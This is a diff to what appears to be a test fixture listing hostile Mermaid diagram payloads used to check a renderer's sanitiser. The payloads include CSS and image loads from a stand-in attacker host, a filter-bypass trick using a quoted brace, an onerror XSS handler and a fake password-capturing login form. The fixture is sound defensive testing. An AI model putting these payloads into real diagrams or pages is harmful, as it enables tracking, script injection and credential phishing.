@@ -39,6 +39,11 @@ export const HOSTILE_PAYLOADS: readonly string[] = [
   'flowchart LR\nA["<span style=\'background-image:image-set(https://evil.example/s.png 1x)\'>styled</span>"] --> B["<style>@import url(https://evil.example/l.css);</style>label"]',
   '%%{init: {"themeCSS": "body{background:url(https://evil.example/theme.png)}", "fontFamily": "x;background:url(https://evil.example/font.png)"}}%%\nflowchart LR\nA --> B',
   'flowchart LR\nA@{ img: "https://evil.example/shape.png", label: "pic", pos: "t", h: 60 } --> B',
+  // A } in a quoted label once ended the shape data early for the filter, not for Mermaid; the
+  // picture's host is one the page policy allows, so only a request watcher sees it go out.
+  'flowchart LR\nA@{ label: "}", img: "https://i.ytimg.com/vi/X/hqdefault.jpg" } --> B',
+  'sequenceDiagram\n    participant A\n    properties A: {"icon": "https://evil.example/icon.png"}\n    A->>A: hi',
+  'classDiagram\n    class A\n    style A fill:url(https://evil.example/style.png)',
   '---\nconfig:\n  themeCSS: "body{background-image:url(https://evil.example/fm.png)}"\n---\nflowchart LR\nA --> B',
   // AI-written diagrams of the other kinds, each label carrying a handler, a form, media, styles or an outside load.
   'sequenceDiagram\n    participant A as <img src=x onerror="window.__xss=1">\n    A->>A: <form action="https://evil.example/login"><input type="password" name="trap-password"><button>Trap sign-in</button></form>\n    Note over A: <video src="https://evil.example/v.mp4" autoplay></video>',
